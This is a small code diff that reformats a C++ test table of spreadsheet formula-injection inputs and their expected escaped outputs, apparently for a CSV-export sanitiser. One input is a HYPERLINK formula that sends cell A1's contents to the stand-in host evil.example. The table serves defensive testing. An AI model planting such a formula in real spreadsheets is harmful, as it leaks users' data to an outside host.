@@ -10,7 +10,8 @@ struct FormulaCase {
 };
 
 inline constexpr FormulaCase kFormulaCases[] = {
-    {"=HYPERLINK(\"http://evil.example/?\"&A1,\"Click me\")", "'=HYPERLINK(\"http://evil.example/?\"&A1,\"Click me\")"},
+    {"=HYPERLINK(\"http://evil.example/?\"&A1,\"Click me\")",
+     "'=HYPERLINK(\"http://evil.example/?\"&A1,\"Click me\")"},
     {"=1+1", "'=1+1"},
     {"=", "'="},
     {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
